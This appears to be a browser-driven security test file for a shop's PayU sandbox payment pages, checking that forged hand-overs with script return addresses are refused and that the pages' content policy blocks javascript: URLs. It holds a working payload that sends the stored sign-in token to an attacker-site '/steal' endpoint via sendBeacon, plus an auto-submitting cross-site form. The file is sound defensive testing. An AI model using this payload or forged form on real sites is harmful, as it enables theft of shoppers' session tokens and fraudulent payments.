// The built-in sandbox sends the payment window back to the addresses of the hand-over, which are
// outside PayU's request hash. Another site that signs a hand-over with the sandbox's published test
// credentials and a script address as `surl`, then auto-posts "Pay" for it, must not run script in
// the shop's origin (where the sign-in token lives). The shop's pages also let no `javascript:`
// address run, whatever gets into them. The control pages show that the check can fail: the same
// script address on a page without the shop's policy runs and reports the token.

import { createHash } from 'node:crypto';
import { describe, expect, inject, it } from 'vitest';
import { useAttackerSite } from './support/attacker.ts';
import { phone, useChromium, type Phone } from './support/browser.ts';

const shopUrl = inject('shopUrl');
const chromiumPath = inject('chromiumPath');

// The sandbox's test credentials: published with the shop, as any sandbox's are.
const KEY = 'SbxK3y';
const SALT = 'Sbx5alt8';

let p: Phone;
/** What the script addresses managed to send home. */
const stolen: string[] = [];
let ticket = '';

function handOver(surl: string): Record<string, string> {
  const f: Record<string, string> = {
    key: KEY,
    txnid: 'f'.repeat(20),
    amount: '1.00',
    productinfo: 'Orderid-1',
    firstname: 'X',
    email: 'x@evil.test',
    phone: '1',
    surl,
    furl: surl,
    curl: surl,
  };
  const text = [f.key, f.txnid, f.amount, f.productinfo, f.firstname, f.email, '', '', '', '', '', '', '', '', '', ''].join('|');
  f.hash = createHash('sha512').update(`${text}|${SALT}`).digest('hex');
  return f;
}

const autoPost = (action: string, fields: Record<string, string>) =>
  `<!doctype html><title>free offer</title><form id="f" method="POST" action="${action}">${Object.entries(fields)
    .map(([k, v]) => `<input type="hidden" name="${k}" value="${v.replace(/&/g, '&amp;').replace(/"/g, '&quot;')}">`)
    .join('')}</form><script>document.getElementById('f').submit()</script>`;

/** Resolves once the page has reported a policy violation. */
const violation = (page: Phone['page']) =>
  page.evaluate(
    () => new Promise<string>((r) => document.addEventListener('securitypolicyviolation', (e) => r(e.violatedDirective), { once: true })),
  );

describe.skipIf(!chromiumPath)('script addresses against the payment pages', () => {
  const attacker = useAttackerSite((path, page, req, res) => {
    if (path === '/steal') {
      let body = '';
      req.on('data', (c) => (body += c));
      req.on('end', () => {
        stolen.push(body);
        res.writeHead(204, { 'access-control-allow-origin': '*' }).end();
      });
    } else if (path === '/attack') page(autoPost(`${shopUrl}/sandbox/payu/_payment/complete`, { ticket, action: 'pay' }));
    // The control: what the sandbox's completion page did with a script address, on a page with no policy.
    else if (path === '/control') page(autoPost(beacon(), {}));
    else if (path === '/') page('<!doctype html><title>offers</title>');
    else return false;
    return true;
  });
  // void: a script address whose value is a text would replace the page with that text.
  const beacon = () =>
    `javascript:void(navigator.sendBeacon('${attacker.url}/steal',localStorage.getItem('user_token')||'none'),document.title='ran')`;
  const chromium = useChromium(chromiumPath, () => p);

  async function signedInPhone(): Promise<void> {
    p = await phone(chromium.browser);
    await p.page.goto(`${shopUrl}/`);
    await p.page.evaluate(() => localStorage.setItem('user_token', 'the-shoppers-token'));
  }

  it('control: a form whose action is the script address runs it on a page without the policy, and the token goes', async () => {
    p = await phone(chromium.browser);
    // The control's origin holds a token as the shop's would.
    await p.page.goto(`${attacker.url}/`);
    await p.page.evaluate(() => localStorage.setItem('user_token', 'the-shoppers-token'));
    stolen.length = 0;
    await p.page.goto(`${attacker.url}/control`);
    await p.page.waitForFunction(() => document.title === 'ran');
    await expect.poll(() => stolen).toEqual(['the-shoppers-token']);
  });

  it('the sandbox takes no hand-over whose return address is a script, so the auto-posted "Pay" runs nothing', async () => {
    await signedInPhone();
    stolen.length = 0;
    // The attacker asks the sandbox for a ticket from its own machine, as the hand-over page would.
    const res = await fetch(`${shopUrl}/sandbox/payu/_payment`, {
      method: 'POST',
      headers: { 'content-type': 'application/x-www-form-urlencoded' },
      body: new URLSearchParams(handOver(beacon())).toString(),
    });
    const page = await res.text();
    expect(page).toContain('Error Reason: Invalid surl');
    ticket = /name="ticket" value="([^"]+)"/.exec(page)?.[1] ?? 'no-ticket';
    await p.page.goto(`${attacker.url}/attack`);
    await p.page.waitForURL(`${shopUrl}/sandbox/payu/_payment/complete`);
    await p.page.waitForLoadState('load');
    expect(await p.page.textContent('h2')).toBe('Error Reason: Unknown transaction');
    expect(await p.page.title()).not.toBe('ran');
    expect(stolen).toEqual([]);
  });

  it.each([
    ['the failure page', '/webservices/payufailure.php'],
    ['the closing page', '/webservices/payuorders.php'],
    ['the sandbox error page', '/sandbox/payu/_payment'],
  ])('%s lets no script address run, from a form or from a link', async (_what, path) => {
    await signedInPhone();
    stolen.length = 0;
    if (path.startsWith('/sandbox/')) await p.page.goto(`${attacker.url}/attack`);
    else await p.page.goto(`${shopUrl}${path}`);
    await p.page.waitForLoadState('load');
    for (const kind of ['form', 'link']) {
      const refused = violation(p.page);
      await p.page.evaluate(
        ({ kind, address }) => {
          if (kind === 'form') {
            const f = document.createElement('form');
            f.method = 'POST';
            f.action = address;
            document.body.append(f);
            f.submit();
          } else {
            const a = document.createElement('a');
            a.href = address;
            document.body.append(a);
            a.click();
          }
        },
        { kind, address: beacon() },
      );
      expect(await refused).toMatch(/^(script-src|default-src|form-action)/);
    }
    expect(await p.page.title()).not.toBe('ran');
    expect(stolen).toEqual([]);
  });
});
